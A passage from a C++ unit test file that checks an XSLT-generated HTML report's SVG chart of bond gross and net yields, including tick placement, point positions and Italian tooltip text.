        {"several, some left out", ',', {a, b, negative}, {matured, past, failed}},
        {"one bond", '.', {a}, {}},
        {"all at zero", ',', {flat}, {}},
        {"none to show", ',', {}, {matured, failed}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        QList<Fields> list = c.left;
        for (const Bond& bond : c.shown)
            list.append(goodBond(QByteArray(bond.name).replace("&", "&amp;"),
                                 element(bond.time, c.sep), element(bond.gross, c.sep),
                                 element(bond.net, c.sep), c.sep));
        const QByteArray html =
            convert("HTML.xslt", bonds(list), QString(QChar::fromLatin1(c.sep)));
        const auto chart = readChart(html, c.sep);
        if (c.shown.isEmpty()) {
            EXPECT_FALSE(html.contains("<svg"));
            EXPECT_TRUE(html.contains("il grafico dei rendimenti non è disegnato"));
            continue;
        }
        ASSERT_TRUE(chart) << "no well-formed chart in\n" << html.toStdString();
        ASSERT_EQ(chart->gross.size(), c.shown.size());
        ASSERT_EQ(chart->net.size(), c.shown.size());
        EXPECT_TRUE(roundTicks(chart->xTicks));
        EXPECT_TRUE(roundTicks(chart->yTicks));
        ASSERT_EQ(chart->xLines.size(), chart->xTicks.size());
        ASSERT_EQ(chart->yLines.size(), chart->yTicks.size());

        // Where a value belongs between the first and the last tick.
        const auto at = [](double value, const QList<double>& ticks, const QList<double>& lines) {
            return lines.first() + (value - ticks.first()) / (ticks.last() - ticks.first()) *
                                       (lines.last() - lines.first());
        };
        for (qsizetype i = 0; i < c.shown.size(); ++i) {
            const Bond& bond = c.shown[i];
            SCOPED_TRACE(bond.name.toStdString());
            for (double value : {bond.gross * 100, bond.net * 100}) {
                EXPECT_LE(chart->yTicks.first(), value);
                EXPECT_GE(chart->yTicks.last(), value);
            }
            EXPECT_LE(chart->xTicks.first(), bond.time);
            EXPECT_GE(chart->xTicks.last(), bond.time);
            for (const auto& [point, yield] :
                 {std::pair{chart->gross[i], bond.gross}, std::pair{chart->net[i], bond.net}}) {
                EXPECT_NEAR(point.x, at(bond.time, chart->xTicks, chart->xLines), 0.1);
                EXPECT_NEAR(point.y, at(yield * 100, chart->yTicks, chart->yLines), 0.1);
                EXPECT_GE(point.x, chart->left);
                EXPECT_LE(point.x, chart->right);
                EXPECT_GE(point.y, chart->top);
                EXPECT_LE(point.y, chart->bottom);
                const auto percent = [&](double v) {
                    return QString::number(v * 100, 'f', 4).replace(u'.', QChar::fromLatin1(c.sep));
                };
                EXPECT_EQ(
                    point.title,
                    QString::fromUtf8(bond.name) + u" (IT0000000001): lordo "_qs +
                        percent(bond.gross) + u" %, netto "_qs + percent(bond.net) +
                        u" %, scadenza tra "_qs +
                        QString::number(bond.time, 'f', 2).replace(u'.', QChar::fromLatin1(c.sep)) +
                        u" anni"_qs);
            }
        }
    }
}

} // namespace shipped
